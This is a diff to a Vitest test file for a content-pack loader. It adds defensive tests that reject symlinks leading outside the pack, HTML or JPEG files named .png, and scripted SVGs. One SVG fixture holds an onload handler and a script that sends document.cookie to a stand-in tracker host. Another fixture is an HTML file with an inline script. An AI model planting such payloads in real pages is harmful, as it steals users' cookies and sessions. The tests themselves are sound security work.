@@ -1,10 +1,20 @@
-import { cpSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import {
+  cpSync,
+  mkdirSync,
+  mkdtempSync,
+  readFileSync,
+  rmSync,
+  symlinkSync,
+  writeFileSync,
+} from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join, resolve } from 'node:path';
+import { fileTypeFromBuffer } from 'file-type';
 import { describe, expect, it } from 'vitest';
 import { loadPack } from './pack-plugin';
 
 const ROOT = resolve(__dirname, '..');
+const SAMPLE_DATA = readFileSync(resolve(ROOT, 'content/sample/pack.json'), 'utf8');
 
 /** A pack folder of its own holding `data` as its data file, and the sample's pictures. */
 function packFolder(data: string): string {
@@ -14,9 +24,15 @@ function packFolder(data: string): string {
   return dir;
 }
 
+const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)">
+  <script>fetch('https://tracker.example.com/?' + document.cookie)</script>
+  <rect width="40" height="40" fill="#0fc1a7" onclick="alert(2)"/>
+  <image href="https://tracker.example.com/pixel.png" width="1" height="1"/>
+</svg>`;
+
 describe('reading a content pack for the build', () => {
-  it('reads the sample pack', () => {
-    expect(loadPack('content/sample', ROOT).doctors).toHaveLength(4);
+  it('reads the sample pack', async () => {
+    expect((await loadPack('content/sample', ROOT)).pack.doctors).toHaveLength(4);
   });
 
   it.each([
@@ -24,24 +40,71 @@ describe('reading a content pack for the build', () => {
     ['a data file that is not JSON', '{ "name": ', /^content pack ".*": pack\.json is not JSON: /],
     [
       'a picture path that names a folder',
-      readFileSync(resolve(ROOT, 'content/sample/pack.json'), 'utf8').replace(
-        '"images/doc1.png"',
-        '"images"',
-      ),
+      SAMPLE_DATA.replace('"images/doc1.png"', '"images"'),
       /doctors\[0\]\.photo: expected a picture path inside the pack/,
     ],
-  ])('stops on %s, naming the pack', (_, data, message) => {
+  ])('stops on %s, naming the pack', async (_, data, message) => {
     const dir = data === null ? mkdtempSync(join(tmpdir(), 'halvenor-pack-')) : packFolder(data);
-    expect(() => loadPack(dir, ROOT)).toThrow(message);
+    await expect(loadPack(dir, ROOT)).rejects.toThrow(message);
   });
 
-  it('takes a folder named like a picture for no picture', () => {
-    const dir = packFolder(readFileSync(resolve(ROOT, 'content/sample/pack.json'), 'utf8'));
-    expect(loadPack(dir, ROOT).doctors).toHaveLength(4);
+  it('takes a folder named like a picture for no picture', async () => {
+    const dir = packFolder(SAMPLE_DATA);
+    expect((await loadPack(dir, ROOT)).pack.doctors).toHaveLength(4);
     rmSync(join(dir, 'images', 'doc2.png'));
     mkdirSync(join(dir, 'images', 'doc2.png'));
-    expect(() => loadPack(dir, ROOT)).toThrow(
+    await expect(loadPack(dir, ROOT)).rejects.toThrow(
       `content pack "${dir}" is not valid:\n  doctors[1].photo: expected a picture file that is there`,
+    );
+  });
+
+  // Each case changes one picture of the sample: the pharmacies' first, "images/Store-1.png".
+  it.each<[string, (dir: string) => void, string]>([
+    [
+      'a link out of the pack',
+      (dir) => {
+        rmSync(join(dir, 'images/Store-1.png'));
+        symlinkSync(resolve(ROOT, 'package.json'), join(dir, 'images/Store-1.png'));
+      },
+      "pharmacies[0].picture: expected a picture inside the pack's folder, but the file leads outside it",
+    ],
+    [
+      'an HTML file named .png',
+      (dir) =>
+        writeFileSync(join(dir, 'images/Store-1.png'), '<!doctype html><script>alert(1)</script>'),
+      'pharmacies[0].picture: expected a picture of type image/png, as its name says, but the file holds no picture',
+    ],
+    [
+      'a JPEG named .png',
+      (dir) =>
+        writeFileSync(
+          join(dir, 'images/Store-1.png'),
+          Buffer.from('ffd8ffe000104a46494600010100000100010000', 'hex'),
+        ),
+      'pharmacies[0].picture: expected a picture of type image/png, as its name says, but the file holds image/jpeg',
+    ],
+  ])('stops on %s, naming the field', async (_, change, message) => {
+    const dir = packFolder(SAMPLE_DATA);
+    change(dir);
+    await expect(loadPack(dir, ROOT)).rejects.toThrow(`is not valid:\n  ${message}`);
+  });
+
+  it('ships an SVG picture as a PNG of its pixels: no script, handler or outside address', async () => {
+    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
+    writeFileSync(join(dir, 'images/store.svg'), SVG_WITH_SCRIPT);
+    const { pack, files } = await loadPack(dir, ROOT);
+    expect(pack.pharmacies[0].picture).toBe('images/store.svg');
+    const shipped = readFileSync(files.get('images/store.svg')!);
+    expect((await fileTypeFromBuffer(shipped))?.mime).toBe('image/png');
+    for (const left of ['script', 'onload', 'onclick', 'tracker.example.com'])
+      expect(shipped.includes(left)).toBe(false);
+  });
+
+  it('stops on a file named .svg that is no SVG picture', async () => {
+    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
+    writeFileSync(join(dir, 'images/store.svg'), '<!doctype html><p>not a picture</p>');
+    await expect(loadPack(dir, ROOT)).rejects.toThrow(
+      'pharmacies[0].picture: expected an SVG picture, as its name says, but the file does not read as one',
     );
   });
 });
